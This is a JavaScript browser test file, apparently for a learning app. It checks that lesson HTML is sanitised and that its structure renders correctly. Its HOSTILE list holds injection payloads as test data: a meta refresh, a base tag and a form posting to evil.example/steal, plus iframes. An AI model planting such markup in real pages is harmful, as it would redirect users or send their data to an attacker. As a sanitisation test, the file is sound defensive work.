import assert from 'node:assert/strict';
import { after, test } from 'node:test';
import { appOrigin, goInside, makeHome, RunningApp, waitFor } from './harness.mjs';

// Lesson markup that would act on the page around the lesson if the engine were given it
// as is: the rows where the web view's own behaviour matters.
const HOSTILE = [
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=/login?refreshed">'],
  ['a base address', '<base href="https://evil.example/">'],
  ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button type="submit">Send</button></form>'],
  ['frames', '<iframe srcdoc="<p>framed</p>"></iframe><iframe src="about:blank"></iframe>'],
];

let app;
after(async () => {
  await app?.end();
});

// A lesson with the structure content management systems write. The heading and the
// paragraph hold the same word, so their ink differs only by the heading's look.
const STRUCTURED = `<h1>Typography</h1><p>Typography</p>
  <ul><li>Halves</li><li>Quarters</li></ul>
  <ol><li>Cut</li><li>Count</li></ol>
  <table><thead><tr><th>Fraction</th><th>Decimal</th></tr></thead><tbody><tr><td>3/8</td><td>0.375</td></tr></tbody></table>`;

// Reads the window's picture in the page itself (the engine decodes the PNG), measured
// against the boxes of the elements it shows.
const READ_PICTURE = `
  const [base64] = arguments;
  const done = arguments[arguments.length - 1];
  (async () => {
    const bytes = Uint8Array.from(atob(base64), (c) => c.charCodeAt(0));
    const bitmap = await createImageBitmap(new Blob([bytes], { type: 'image/png' }));
    const canvas = document.createElement('canvas');
    canvas.width = bitmap.width;
    canvas.height = bitmap.height;
    const context = canvas.getContext('2d');
    context.drawImage(bitmap, 0, 0);
    const pixels = context.getImageData(0, 0, bitmap.width, bitmap.height).data;
    const scale = bitmap.width / innerWidth;
    const luminance = (x, y) => {
      const i = (Math.round(y * scale) * bitmap.width + Math.round(x * scale)) * 4;
      return 0.2126 * pixels[i] + 0.7152 * pixels[i + 1] + 0.0722 * pixels[i + 2];
    };
    // Rows and columns of a box that hold text-dark pixels.
    const ink = (box, dark = 140) => {
      const rows = new Set();
      const columns = new Set();
      for (let y = Math.floor(box.top); y < Math.ceil(box.bottom); y += 1) {
        for (let x = Math.floor(box.left); x < Math.ceil(box.right); x += 1) {
          if (luminance(x, y) < dark) {
            rows.add(y);
            columns.add(x);
          }
        }
      }
      return { height: rows.size, width: columns.size };
    };
    const textBox = (element) => {
      const range = document.createRange();
      range.selectNodeContents(element.firstChild);
      return range.getBoundingClientRect();
    };
    const block = document.querySelector('main .lesson-content');
    const heading = textBox(block.querySelector('h1'));
    const paragraph = textBox(block.querySelector('p'));
    // Where a list's marker is drawn: from the list's left edge up to its first item's text.
    const markerInk = (list) => {
      const item = textBox(list.querySelector('li'));
      const left = list.getBoundingClientRect().left;
      return ink({ top: item.top, bottom: item.bottom, left, right: Math.max(left, item.left - 1) }).width;
    };
    const [first, second] = Array.from(block.querySelectorAll('tbody td')).map(textBox);
    const cell = block.querySelector('tbody td').getBoundingClientRect();
    // A ruled column between the two cells' texts: lighter than text, darker than the page.
    let ruled = 0;
    for (let x = Math.ceil(first.right) + 1; x < Math.floor(second.left) - 1; x += 1) {
      let lined = 0;
      const top = Math.ceil(cell.top) + 2;
      const bottom = Math.floor(cell.bottom) - 2;
      for (let y = top; y < bottom; y += 1) if (luminance(x, y) < 240) lined += 1;
      if (lined >= (bottom - top) * 0.9) ruled += 1;
    }
    // The picture is of this page once the button below the lesson shows green where the
    // page has put it.
    const button = document.querySelector('main .lesson-view__complete').getBoundingClientRect();
    const at = (Math.round((button.top + 4) * scale) * bitmap.width + Math.round((button.left + 4) * scale)) * 4;
    const current = pixels[at + 1] > pixels[at] + 40 && pixels[at + 1] > pixels[at + 2] + 40;
    return {
      current,
      heading: ink(heading),
      paragraph: ink(paragraph),
      bullet: markerInk(block.querySelector('ul')),
      number: markerInk(block.querySelector('ol')),
      cellGap: second.left - first.right,
      ruled,
    };
  })().then(done, (error) => done({ error: String(error) }));`;

function putLesson(session, lesson) {
  return session.executeAsync(
    `const done = arguments[arguments.length - 1];
     const o = indexedDB.open('LearningAppDB');
     o.onerror = () => done(String(o.error));
     o.onsuccess = () => { const t = o.result.transaction('lessons', 'readwrite'); t.objectStore('lessons').put(arguments[0]); t.oncomplete = () => { o.result.close(); done('ok'); }; t.onerror = () => done(String(t.error)); };`,
    [lesson],
  );
}

test('hostile lesson markup stays inside the lesson in the real web view', async () => {
  app = await RunningApp.launch(makeHome());
  const { session } = app;
  await waitFor(async () => (await session.currentUrl()) === `${appOrigin}/login`, { what: 'the sign-in page' });
  // The lesson page reads only the local store; a token with its account passes the guard.
  await session.executeAsync('const done = arguments[0]; localStorage.setItem("auth_account", "1"); window.__QUILLORN_HOST__.sessionToken.set("local-only").then(() => done(true));');
  // Opening the portal once creates the database.
  await goInside(session, '/courses/c1/lessons/none');
  await waitFor(() => session.execute('return document.querySelector("main .lesson-view__title")?.textContent === "Lesson"'), { what: 'the empty lesson page' });
  await session.execute('window.sameDocument = true');

  for (const [index, [situation, markup]] of HOSTILE.entries()) {
    const id = `hostile-${index}`;
    assert.equal(await putLesson(session, { id, courseId: 'c1', order: index, title: situation, content: `<p>Before</p>${markup}<p>After ${index}</p>`, mediaUrls: [], downloadedAt: 0 }), 'ok');
    const path = `/courses/c1/lessons/${id}`;
    await goInside(session, path);
    await waitFor(() => session.execute('return document.querySelector("main .lesson-content")?.textContent.includes(arguments[0])', [`After ${index}`]), { what: `the lesson with ${situation}` });

    const found = await session.execute('return document.querySelector("main .lesson-content").querySelectorAll("meta, base, form, input, button, iframe, frame").length');
    assert.equal(found, 0, situation);
    // The page still moves within itself, at its own address, in the same document.
    await goInside(session, '/progress');
    await waitFor(async () => (await session.currentUrl()) === `${appOrigin}/progress`, { what: `the progress page after ${situation}` });
    await session.execute('history.back()');
    await waitFor(async () => (await session.currentUrl()) === `${appOrigin}${path}`, { what: `the lesson again after ${situation}` });
    await waitFor(() => session.execute('return document.querySelector("main .lesson-content")?.textContent.includes(arguments[0])', [`After ${index}`]), { what: `the lesson shown again after ${situation}` });
    assert.equal(await session.execute('return document.baseURI'), `${appOrigin}${path}`, situation);
    assert.equal(await session.execute('return window.sameDocument === true'), true, `${situation}: the page was replaced`);
    assert.equal(await session.execute('return document.querySelectorAll("iframe, frame").length'), 0, situation);
  }
  assert.equal(await session.execute('return document.querySelector("main .lesson-view__title").textContent'), HOSTILE.at(-1)[0]);
  await app.screenshot('lesson-markup-after-hostile-rows');
  assert.equal(await app.close(), 0);
  app = undefined;
});

test('a lesson\'s headings, lists and table show their structure in the window\'s picture', async () => {
  app = await RunningApp.launch(makeHome());
  const { session } = app;
  await waitFor(async () => (await session.currentUrl()) === `${appOrigin}/login`, { what: 'the sign-in page' });
  await session.executeAsync('const done = arguments[0]; localStorage.setItem("auth_account", "1"); window.__QUILLORN_HOST__.sessionToken.set("local-only").then(() => done(true));');
  await goInside(session, '/courses/c1/lessons/none');
  await waitFor(() => session.execute('return document.querySelector("main .lesson-view__title")?.textContent === "Lesson"'), { what: 'the empty lesson page' });
  assert.equal(await putLesson(session, { id: 'structured', courseId: 'c1', order: 1, title: 'Structure', content: STRUCTURED, mediaUrls: [], downloadedAt: 0 }), 'ok');
  await goInside(session, '/courses/c1/lessons/structured');
  await waitFor(() => session.execute('return document.querySelector("main .lesson-content td") !== null'), { what: 'the structured lesson' });

  // The window's picture follows the page a few frames late: read pictures until one shows
  // this page, then judge that picture. A reading the engine leaves unfinished (once in a
  // loaded run it had not ended after 30 s) is given up and the next picture read instead.
  await session.setTimeouts({ script: 10_000 });
  const seen = await waitFor(
    async () => {
      const picture = (await session.screenshotPng()).toString('base64');
      let reading;
      try {
        reading = await session.executeAsync(READ_PICTURE, [picture]);
      } catch (error) {
        if (error.error === 'script timeout') return null;
        throw error;
      }
      assert.equal(reading.error, undefined, reading.error);
      return reading.current ? reading : null;
    },
    { what: 'a picture showing the lesson', timeoutMs: 45_000 },
  );
  await app.screenshot('lesson-markup-structure');

  // The same word, larger and bolder as a heading than as text.
  assert.ok(seen.heading.height >= seen.paragraph.height * 1.3, `heading ink ${seen.heading.height}px high, text ${seen.paragraph.height}px`);
  assert.ok(seen.heading.width >= seen.paragraph.width * 1.3, `heading ink ${seen.heading.width}px wide, text ${seen.paragraph.width}px`);
  assert.ok(seen.bullet > 0, 'the bulleted list draws no bullet');
  assert.ok(seen.number > 0, 'the numbered list draws no number');
  // "3/8" and "0.375" no longer run together, and a rule stands between them.
  assert.ok(seen.cellGap >= 16, `table cells ${seen.cellGap}px apart`);
  assert.ok(seen.ruled >= 1, 'no rule between the table cells');
  assert.equal(await app.close(), 0);
  app = undefined;
});
